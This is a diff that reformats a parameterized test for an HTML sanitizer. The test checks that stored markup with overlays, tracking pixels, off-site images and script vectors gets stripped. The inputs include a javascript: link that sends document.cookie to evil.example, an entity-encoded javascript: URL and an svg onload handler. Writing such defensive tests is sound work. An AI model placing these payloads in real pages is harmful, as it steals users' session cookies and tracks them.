@@ -64,11 +64,19 @@ describe('stored markup that tries to act or track', () => {
       '<div style="position:fixed;inset:0;z-index:99999;background:#fff">中奖了</div>',
       '<div style="inset:0;z-index:99999;background:#fff">中奖了</div>',
     ],
-    ['a sticky box in capitals', '<div style="color:red; POSITION : Sticky ;top:0">x</div>', '<div style="color:red;top:0">x</div>'],
+    [
+      'a sticky box in capitals',
+      '<div style="color:red; POSITION : Sticky ;top:0">x</div>',
+      '<div style="color:red;top:0">x</div>',
+    ],
     ['a box moved out by a transform', '<p style="transform: translateY(-500px)">x</p>', '<p>x</p>'],
     ['a position hidden behind a comment', '<div style="position:/**/fixed">x</div>', '<div>x</div>'],
     ['a position hidden behind an escape', '<div style="pos\\ition:fixed">x</div>', '<div>x</div>'],
-    ['a tracking background', '<p style="color:red;background:url(https://tracker.example/p.gif)">x</p>', '<p>x</p>'],
+    [
+      'a tracking background',
+      '<p style="color:red;background:url(https://tracker.example/p.gif)">x</p>',
+      '<p>x</p>',
+    ],
     [
       'a tracking picture',
       '<p>文<img src="https://tracker.example/p.gif?u=1" width="1" height="1"></p>',
@@ -79,16 +87,32 @@ describe('stored markup that tries to act or track', () => {
       '<img src="//cdn.other.example/a.jpg" alt="示意图">',
       '<span class="rich-text__blocked">示意图</span>',
     ],
-    ['further sources in srcset', '<img src="/media/a.jpg" srcset="https://tracker.example/a.jpg 2x">', '<img src="/media/a.jpg">'],
+    [
+      'further sources in srcset',
+      '<img src="/media/a.jpg" srcset="https://tracker.example/a.jpg 2x">',
+      '<img src="/media/a.jpg">',
+    ],
     [
       'a video poster and source from elsewhere',
       '<video poster="https://tracker.example/p.jpg"><source src="https://tracker.example/v.mp4"></video>',
       '<video><source></video>',
     ],
-    ['a javascript: link', '<a href="javascript:fetch(\'//evil.example/\'+document.cookie)">点我</a>', '<a>点我</a>'],
+    [
+      'a javascript: link',
+      '<a href="javascript:fetch(\'//evil.example/\'+document.cookie)">点我</a>',
+      '<a>点我</a>',
+    ],
     ['a javascript: link in entities', '<a href="&#106;avascript:alert(1)">x</a>', '<a>x</a>'],
-    ['an svg with onload', '<svg onload="alert(1)"><circle r="1"></circle></svg>', '<svg><circle r="1"></circle></svg>'],
-    ['an svg picture from elsewhere', '<svg><image href="https://tracker.example/p.svg"></image></svg>', '<svg><image></image></svg>'],
+    [
+      'an svg with onload',
+      '<svg onload="alert(1)"><circle r="1"></circle></svg>',
+      '<svg><circle r="1"></circle></svg>',
+    ],
+    [
+      'an svg picture from elsewhere',
+      '<svg><image href="https://tracker.example/p.svg"></image></svg>',
+      '<svg><image></image></svg>',
+    ],
   ])('%s', (_name, input, out) => {
     expect(sanitize(input)).toBe(out);
   });
